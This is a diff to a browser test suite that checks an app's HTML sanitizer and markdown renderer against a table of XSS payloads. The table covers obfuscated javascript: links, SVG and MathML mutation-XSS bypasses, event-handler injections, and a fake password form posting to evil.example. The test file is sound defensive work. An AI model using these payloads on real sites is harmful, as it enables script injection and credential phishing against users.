@@ -37,30 +37,106 @@ async function openMarkupPage(page: import('playwright-core').Page): Promise<voi
   await page.waitForFunction(() => 'cvnMarkup' in window);
 }
 
+// Each payload tries one way to run script, restyle the app or pose as part of it.
 const attacks = [
   '<img src=x onerror="window.__hit = 1">',
   '<a href="javascript:window.__hit = 1">x</a>',
+  '<a href="JaVaScRiPt:window.__hit = 1">x</a>',
+  '<a href="&#106;avascript:window.__hit = 1">x</a>',
+  '<a href=" javascript:window.__hit = 1">x</a>',
+  '<a href="data:text/html,<script>window.__hit = 1</script>">x</a>',
+  '<a href="vbscript:window.__hit = 1">x</a>',
   '<script>window.__hit = 1</script>',
+  '<body onload="window.__hit = 1">',
+  '<details open ontoggle="window.__hit = 1">x</details>',
   '<svg><script>window.__hit = 1</script></svg>',
+  '<svg onload="window.__hit = 1"><circle r="1"/></svg>',
+  '<svg><a xlink:href="javascript:window.__hit = 1"><text y="10">x</text></a></svg>',
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__hit = 1">',
+  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=window.__hit=1&gt;">',
+  '<form><math><mtext></form><form><mglyph><style></math><img src onerror="window.__hit = 1">',
   '<iframe src="javascript:window.__hit = 1"></iframe>',
+  '<object data="javascript:window.__hit = 1"></object>',
+  '<embed src="javascript:window.__hit = 1">',
   '<style>body { display: none }</style>',
+  'x<style>ion-app{display:none}</style>',
+  '<p>a</p><style>ion-app{display:none}</style>',
+  '<div style="position:fixed;inset:0;background:white">x</div>',
+  '<form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>',
+  '<textarea>x</textarea><select><option>x</option></select>',
+  '<button formaction="https://evil.example/">Go</button>',
+  '<base href="https://evil.example/">',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<link rel="stylesheet" href="https://evil.example/a.css">',
+  '<a href="ftp://files.example/x">x</a>',
 ];
 
-/** What in a piece of markup could run script or restyle the app, as the browser parses it. */
+/** What in a piece of markup could run script, restyle the app or pose as part of it, as the browser parses it. */
 async function dangers(page: import('playwright-core').Page, markup: string): Promise<string[]> {
   return page.evaluate((html) => {
+    const forbidden = ['SCRIPT', 'IFRAME', 'STYLE', 'OBJECT', 'EMBED', 'FORM', 'INPUT', 'BUTTON', 'TEXTAREA', 'SELECT', 'SVG', 'MATH', 'BASE', 'META', 'LINK'];
     const template = document.createElement('template');
     template.innerHTML = html;
     const found: string[] = [];
     for (const el of Array.from(template.content.querySelectorAll('*'))) {
-      if (['SCRIPT', 'IFRAME', 'STYLE', 'OBJECT', 'EMBED'].includes(el.tagName.toUpperCase())) found.push(el.tagName);
+      const tag = el.tagName.toUpperCase();
+      if (forbidden.includes(tag)) found.push(tag);
       for (const attr of Array.from(el.attributes)) {
-        if (attr.name.startsWith('on') || /^\s*javascript:/i.test(attr.value)) found.push(`${el.tagName} ${attr.name}`);
+        if (attr.name.startsWith('on') || attr.name === 'style' || attr.name === 'formaction' || attr.name === 'action') found.push(`${tag} ${attr.name}`);
+        if (/href$|^src$|^data$/.test(attr.name) && !/^(https?:|mailto:|tel:|[^:]*$)/i.test(attr.value.trim())) found.push(`${tag} ${attr.name}=${attr.value}`);
       }
+      if (tag === 'A' && el.hasAttribute('href') && (el.getAttribute('target') !== '_blank' || el.getAttribute('rel') !== 'noopener noreferrer')) found.push('A without target/rel');
     }
     return found;
   }, markup);
 }
+
+/** Puts markup into the live page; the answer is whether anything in it ran. */
+async function ranInPage(page: import('playwright-core').Page, markup: string): Promise<boolean> {
+  await page.evaluate((html) => {
+    const host = document.createElement('div');
+    host.innerHTML = html;
+    document.body.appendChild(host);
+    for (const el of Array.from(host.querySelectorAll('details'))) (el as HTMLDetailsElement).open = true;
+  }, markup);
+  await page.waitForTimeout(20);
+  return page.evaluate(() => (window as unknown as { __hit?: number }).__hit !== undefined);
+}
+
+test('every markup path drops each payload of the table', async ({ page }) => {
+  await openMarkupPage(page);
+  const members = ['sanitizeHtml', 'renderMarkdown', 'markdownViewer', 'tesselReplacement', 'userTextDisplay', 'compileText'];
+  for (const attack of attacks) {
+    for (const member of members) {
+      for (const text of [attack, `Hello ${attack} {UserId:'u-1'}`]) {
+        const shown = await run(page, member, text);
+        assert.deepEqual(await dangers(page, shown), [], `${member} let through ${attack}: ${shown}`);
+        assert.equal(await ranInPage(page, shown), false, `${member} ran ${attack}: ${shown}`);
+      }
+    }
+  }
+});
+
+test('the sanitizer keeps text markup and safe addresses, and links leave the app', async ({ page }) => {
+  await openMarkupPage(page);
+  const cases: [string, string][] = [
+    ['<b>Bold</b> and <em>em</em>', '<b>Bold</b> and <em>em</em>'],
+    ['<a href="https://kb.example/a">kb</a>', '<a href="https://kb.example/a" target="_blank" rel="noopener noreferrer">kb</a>'],
+    ['<a href="mailto:help@district.example" target="_self">mail</a>', '<a href="mailto:help@district.example" target="_blank" rel="noopener noreferrer">mail</a>'],
+    ['<a href="tel:+15550100" rel="opener">call</a>', '<a href="tel:+15550100" rel="noopener noreferrer" target="_blank">call</a>'],
+    ['<a href="ftp://files.example/x">x</a>', '<a>x</a>'],
+    ['x<style>ion-app{display:none}</style>y', 'xy'],
+    ['<p style="color:red">red</p>', '<p>red</p>'],
+    ['<form action="https://evil.example/"><input name="p"><button>Go</button></form>', 'Go'],
+  ];
+  for (const [markup, expected] of cases) assert.equal(await run(page, 'sanitizeHtml', markup), expected, markup);
+  // Text without a token is sanitized too.
+  assert.equal(await run(page, 'tesselReplacement', 'Plain <img src=x onerror="window.__hit = 1"> text'), 'Plain <img src="x"> text');
+  assert.equal(
+    await run(page, 'renderMarkdown', '[Docs](https://d.example "Help")'),
+    '<p><a target="_blank" href="https://d.example" title="Help" rel="noopener noreferrer">Docs</a></p>\n',
+  );
+});
 
 test('markdown, record-name tokens and shown text are sanitized in the browser', async ({ page }) => {
   await openMarkupPage(page);
